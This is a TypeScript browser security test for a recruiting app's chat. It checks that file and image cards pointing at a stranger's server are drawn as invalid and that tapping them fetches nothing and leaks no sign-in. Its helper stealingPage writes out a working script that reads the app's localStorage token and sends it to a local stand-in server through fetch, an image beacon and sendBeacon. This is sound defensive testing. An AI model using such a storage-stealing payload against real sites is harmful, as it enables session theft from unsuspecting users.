/**
 * A job seeker sends file and picture cards whose addresses point at a server of their own,
 * which answers every request with a page whose script tries to read the recruiter's sign-in
 * and report it back. The recruiter opens the chat and taps every card: nothing may reach that
 * server, no view of it may open, and the sign-in stays where it is.
 */
import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Browser } from 'playwright-core'
import { DEMO_PASSWORD, api, launch, open, phone, signIn } from './browser'

const RECRUITER = '13800000001'
/** A seeker no other browser test writes as. */
const SEEKER = 1300

/** What the stranger's server answers: a page that lifts the app's storage and sends it home. */
function stealingPage(home: string): string {
  return `<!doctype html><html><body><script>
  var loot = encodeURIComponent(JSON.stringify({ token: localStorage.getItem('corvessa:TOKEN'), im: localStorage.getItem('corvessa:TIM_USER_INFO'), all: Object.assign({}, localStorage) }))
  fetch('${home}/steal?t=' + loot, { mode: 'no-cors' })
  new Image().src = '${home}/beacon?t=' + loot
  navigator.sendBeacon && navigator.sendBeacon('${home}/send?t=' + loot)
</script></body></html>`
}

let browser: Browser
let hostile: Server
let home = ''
const seen: { method: string; url: string }[] = []

beforeAll(async () => {
  browser = await launch()
  hostile = createServer((req, res) => {
    seen.push({ method: req.method ?? '', url: req.url ?? '' })
    // Answers anything, to anyone, as a page: a download of it would succeed.
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'access-control-allow-origin': '*', 'content-disposition': `inline; filename*=UTF-8''${encodeURIComponent('简历.pdf')}` })
    res.end(stealingPage(home))
  })
  await new Promise<void>((ok) => hostile.listen(0, '127.0.0.1', ok))
  home = `http://127.0.0.1:${(hostile.address() as AddressInfo).port}`
})

afterAll(async () => {
  await browser?.close()
  hostile?.closeAllConnections()
  await new Promise((ok) => hostile?.close(ok))
})

async function recruiterIMUser(): Promise<string> {
  const login = await api('/company_api/Login/login', {
    method: 'POST',
    headers: { 'content-type': 'application/json', type: 'wechat' },
    body: JSON.stringify({ user_name: RECRUITER, pwd: DEMO_PASSWORD }),
  })
  const sign = await api('/company_api/notice/get_sign', { headers: { authorizations: login.data.access_token, type: 'wechat' } })
  return sign.data.user_id
}

describe('a chat card that points at a stranger’s server', () => {
  it('is drawn as "文件地址无效"; tapping it fetches nothing, opens nothing and leaks nothing', async () => {
    const cards = [
      { type: 'card', status: 'upLoad', url: `${home}/files/简历.pdf`, title: '简历.pdf' },
      { type: 'card', status: 'upLoad', url: `${home}/files/notes.txt`, title: 'notes.txt' },
      { type: 'card', status: 'upLoad', url: `${home}/files/photo.png`, title: 'photo.png' },
      { type: 'card', status: 'image', url: `${home}/files/beacon.png` },
    ]
    const to = await recruiterIMUser()
    for (const card of cards) {
      const sent = await api(`/seeker/api/${SEEKER}/send`, {
        method: 'POST',
        headers: { 'content-type': 'application/json' },
        body: JSON.stringify({ to, text: JSON.stringify(card) }),
      })
      expect(sent.code).toBe(200)
    }

    const context = await phone(browser)
    try {
      const page = await context.newPage()
      const toStranger: string[] = []
      context.on('request', (r) => {
        if (r.url().startsWith(home)) toStranger.push(r.url())
      })
      await signIn(page, RECRUITER)
      const token = await page.evaluate(() => localStorage.getItem('corvessa:TOKEN'))
      expect(token).toBeTruthy()

      await open(page, `pagesDiscover/chat/chat?toUserId=${SEEKER}&toName=${encodeURIComponent('陌生人')}`)
      const chat = page.locator('[data-route="pagesDiscover/chat/chat"]')
      // The seeker's cards, however they are drawn; each is tapped where its content is.
      const sentCards = chat.locator('[data-testid="msg"][data-kind="upLoad"], [data-testid="msg"][data-kind="image"]')
      await expect.poll(() => sentCards.count(), { timeout: 15000 }).toBe(cards.length)
      // The click goes to each card's content itself: a picture preview, had one opened, would
      // cover the cards after it.
      for (let i = 0; i < cards.length; i++) await sentCards.nth(i).locator('.msg__bubble > *').first().dispatchEvent('click')
      // Time for anything a tap might have started: a download, a preview, a new view.
      await page.waitForTimeout(1500)

      expect(seen).toEqual([])
      expect(toStranger).toEqual([])
      expect(context.pages()).toHaveLength(1)
      expect(await page.locator('.pf-document').count()).toBe(0)
      expect(await page.locator('iframe').count()).toBe(0)

      // Drawn as text that says why, never as a file line or a picture.
      expect(await chat.getByTestId('msg-invalid-file').allTextContents()).toEqual([
        expect.stringMatching(/简历\.pdf\s*文件地址无效$/),
        expect.stringMatching(/notes\.txt\s*文件地址无效$/),
        expect.stringMatching(/photo\.png\s*文件地址无效$/),
        expect.stringMatching(/^\[图片\]\s*文件地址无效$/),
      ])
      expect(await chat.getByTestId('msg-file').count()).toBe(0)
      expect(await chat.getByTestId('msg-image').count()).toBe(0)
      expect(await page.evaluate(() => localStorage.getItem('corvessa:TOKEN'))).toBe(token)
    } finally {
      await context.close()
    }
  })
})
